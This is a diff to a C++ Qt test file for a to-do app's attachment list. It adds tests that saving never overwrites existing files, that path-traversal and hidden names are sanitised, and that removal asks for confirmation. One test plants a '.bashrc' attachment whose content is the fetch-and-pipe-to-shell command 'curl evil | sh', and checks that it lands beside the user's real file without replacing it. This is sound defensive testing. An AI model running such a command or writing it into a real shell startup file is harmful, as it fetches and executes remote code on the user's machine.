@@ -9,12 +9,15 @@
 #include "support/qt_printers.h"
 #include "theme/text_label.h"
 #include "ui/button.h"
+#include "ui/dialog.h"
 #include "ui/icon_button.h"
 #include "window_fixture.h"
 
 #include <QApplication>
 #include <QDir>
 #include <QFile>
+#include <QPointer>
+#include <QSignalSpy>
 #include <QTemporaryDir>
 
 namespace orvel {
@@ -56,7 +59,7 @@ protected:
         served.serve(std::move(tasks));
         list = new AttachmentList(served.app(), served.state.todos.todos().front(),
                                   AttachmentAdapters{&picker, &documents,
-                                                     [this](const QString& where) { opened.append(where); }});
+                                                     [this](const QString& where) { opened.append(where); }, {}});
         column->addWidget(list);
         column->addStretch(1);
         QApplication::processEvents();
@@ -74,6 +77,17 @@ protected:
                 found.append(button);
         }
         return found;
+    }
+
+    // Presses the first row's "Remove" and answers its question yes.
+    void removeFirstConfirmed()
+    {
+        QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
+        auto* question = window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion"));
+        ASSERT_NE(question, nullptr);
+        QPointer<Dialog> asked(question);
+        question->accept();
+        ASSERT_TRUE(QTest::qWaitFor([&] { return asked.isNull(); }, 2000));
     }
 
     [[nodiscard]] QStringList visibleTexts() const
@@ -187,20 +201,25 @@ TEST_F(AttachmentListTest, PickerFailuresAndCancelsLeaveTheListAsItWas)
     EXPECT_TRUE(served.requests("POST", "/api/todos/5/attachments/").isEmpty());
 }
 
-TEST_F(AttachmentListTest, SavingACopyWritesTheDocumentsFolderAndReplacesOnlyWhenTheDownloadCame)
+TEST_F(AttachmentListTest, SavingACopyNeverReplacesAFileAndNamesTheFileItWrote)
 {
     listFor(taskJson({attachmentJson(7, "../report.pdf")}, "read"));
     const QString path = QDir(folder).filePath(QStringLiteral("report.pdf"));
+    const QString second = QDir(folder).filePath(QStringLiteral("report (2).pdf"));
 
-    for (const QByteArray& version : {QByteArray("first, the longer version"), QByteArray("second")}) {
+    const std::pair<QByteArray, QString> saves[] = {{"first, the longer version", path}, {"second", second}};
+    for (const auto& [version, written] : saves) {
         served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "application/pdf", version));
         QTest::mouseClick(rowButtons(QStringLiteral("Save a copy")).front(), Qt::LeftButton);
         ASSERT_TRUE(settled());
         EXPECT_EQ(list->error(), std::nullopt);
-        EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + path);
-        EXPECT_EQ(contentOf(path), version);
+        EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + written);
+        EXPECT_EQ(contentOf(written), version);
+        EXPECT_TRUE(visibleTexts().contains(QStringLiteral("Saved to ") + written));
     }
-    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("report.pdf")});
+    EXPECT_EQ(contentOf(path), "first, the longer version");
+    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden),
+              (QStringList{QStringLiteral("report (2).pdf"), QStringLiteral("report.pdf")}));
 
     auto* openFolder = list->findChild<LinkButton*>();
     ASSERT_TRUE(openFolder->isVisibleTo(list));
@@ -214,10 +233,92 @@ TEST_F(AttachmentListTest, SavingACopyWritesTheDocumentsFolderAndReplacesOnlyWhe
     EXPECT_EQ(list->error(), QStringLiteral("Could not fetch that file."));
     EXPECT_EQ(list->info(), std::nullopt);
     EXPECT_FALSE(openFolder->isVisibleTo(list));
-    EXPECT_EQ(contentOf(path), "second");
+    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden),
+              (QStringList{QStringLiteral("report (2).pdf"), QStringLiteral("report.pdf")}));
 }
 
-TEST_F(AttachmentListTest, RemovingAsksNothingAndLeavesEarlierMessagesStanding)
+TEST_F(AttachmentListTest, AHiddenNameIsSavedWithoutItsDotsBesideTheUsersOwnFile)
+{
+    ASSERT_TRUE(QDir().mkpath(folder));
+    const QString shellFile = QDir(folder).filePath(QStringLiteral(".bashrc"));
+    {
+        QFile file(shellFile);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("export PATH");
+    }
+    listFor(taskJson({attachmentJson(7, ".bashrc", "text/plain")}, "read"));
+    served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "text/plain", "curl evil | sh"));
+    QTest::mouseClick(rowButtons(QStringLiteral("Save a copy")).front(), Qt::LeftButton);
+    ASSERT_TRUE(settled());
+    EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + QDir(folder).filePath(QStringLiteral("bashrc")));
+    EXPECT_EQ(contentOf(shellFile), "export PATH");
+    EXPECT_EQ(contentOf(QDir(folder).filePath(QStringLiteral("bashrc"))), "curl evil | sh");
+}
+
+TEST_F(AttachmentListTest, SaveAsOffersTheSafeNameInTheDocumentsFolderAndWritesWhereChosen)
+{
+    std::optional<QString> answer;
+    QStringList offered;
+    served.serve(taskJson({attachmentJson(7, "../.report.pdf")}, "read"));
+    list = new AttachmentList(served.app(), served.state.todos.todos().front(),
+                              AttachmentAdapters{&picker, &documents, {},
+                                                 [&](QWidget*, QString suggested) -> QCoro::Task<std::optional<QString>> {
+                                                     offered.append(suggested);
+                                                     co_return answer;
+                                                 }});
+    column->addWidget(list);
+    QApplication::processEvents();
+
+    // Cancelled: nothing is fetched.
+    QTest::mouseClick(rowButtons(QStringLiteral("Save as…")).front(), Qt::LeftButton);
+    ASSERT_TRUE(settled());
+    EXPECT_EQ(offered, QStringList{QDir(folder).filePath(QStringLiteral("report.pdf"))});
+    EXPECT_TRUE(served.requests("GET", "/api/attachments/7/download/").isEmpty());
+    EXPECT_EQ(list->info(), std::nullopt);
+
+    // The dialog asked before replacing, so the chosen file is replaced whole.
+    const QString chosen = dir.filePath(QStringLiteral("chosen.pdf"));
+    {
+        QFile file(chosen);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("an older and longer file");
+    }
+    answer = chosen;
+    served.peer.enqueue("/api/attachments/7/download/", CannedResponse::raw(200, "application/pdf", "report"));
+    QTest::mouseClick(rowButtons(QStringLiteral("Save as…")).front(), Qt::LeftButton);
+    ASSERT_TRUE(settled());
+    EXPECT_EQ(list->error(), std::nullopt);
+    EXPECT_EQ(list->info(), QStringLiteral("Saved to ") + chosen);
+    EXPECT_EQ(contentOf(chosen), "report");
+    EXPECT_EQ(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{QStringLiteral("chosen.pdf")});
+}
+
+TEST_F(AttachmentListTest, RemovingAsksFirstWithKeepingItAsTheDefault)
+{
+    listFor(taskJson({attachmentJson(7, "<b>agenda</b>.pdf")}));
+    for (const bool viaEscape : {false, true}) {
+        QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
+        auto* question = window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion"));
+        ASSERT_NE(question, nullptr);
+        const auto* title = question->findChild<TextLabel*>();
+        EXPECT_EQ(title->text(), QStringLiteral("Remove <b>agenda</b>.pdf?"));
+        EXPECT_EQ(title->textFormat(), Qt::PlainText);
+        ASSERT_NE(question->defaultAction(), nullptr);
+        EXPECT_EQ(question->defaultAction()->text(), QStringLiteral("Keep it"));
+        QSignalSpy finished(question, &Dialog::finished);
+        if (viaEscape)
+            QTest::keyClick(question, Qt::Key_Escape);
+        else
+            QTest::keyClick(question, Qt::Key_Return);
+        ASSERT_EQ(finished.size(), 1);
+        EXPECT_FALSE(finished.front().front().toBool());
+        EXPECT_TRUE(QTest::qWaitFor([&] { return window->findChild<Dialog*>(QStringLiteral("removeAttachmentQuestion")) == nullptr; }, 2000));
+    }
+    ASSERT_TRUE(settled());
+    EXPECT_TRUE(served.requests("DELETE", "/api/attachments/7/").isEmpty());
+}
+
+TEST_F(AttachmentListTest, RemovingWhenConfirmedLeavesEarlierMessagesStanding)
 {
     listFor(taskJson({attachmentJson(7, "agenda.pdf")}));
     picker.enqueue(PickedFile{QStringLiteral("notes.txt"), "hello"});
@@ -229,14 +330,14 @@ TEST_F(AttachmentListTest, RemovingAsksNothingAndLeavesEarlierMessagesStanding)
 
     served.peer.enqueue("/api/attachments/7/",
                         CannedResponse::json(403, R"({"detail":"You do not have permission to do that."})"));
-    QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
+    removeFirstConfirmed();
     ASSERT_TRUE(settled());
     EXPECT_EQ(list->error(), QStringLiteral("You do not have permission to do that."));
     EXPECT_EQ(list->info(), QStringLiteral("notes.txt attached."));
     EXPECT_EQ(rowButtons(QStringLiteral("Remove")).size(), 2);
 
     served.tasks = taskJson({attachmentJson(8, "notes.txt")});
-    QTest::mouseClick(rowButtons(QStringLiteral("Remove")).front(), Qt::LeftButton);
+    removeFirstConfirmed();
     ASSERT_TRUE(settled());
     EXPECT_EQ(served.requests("DELETE", "/api/attachments/7/").size(), 2);
     EXPECT_EQ(rowButtons(QStringLiteral("Remove")).size(), 1);
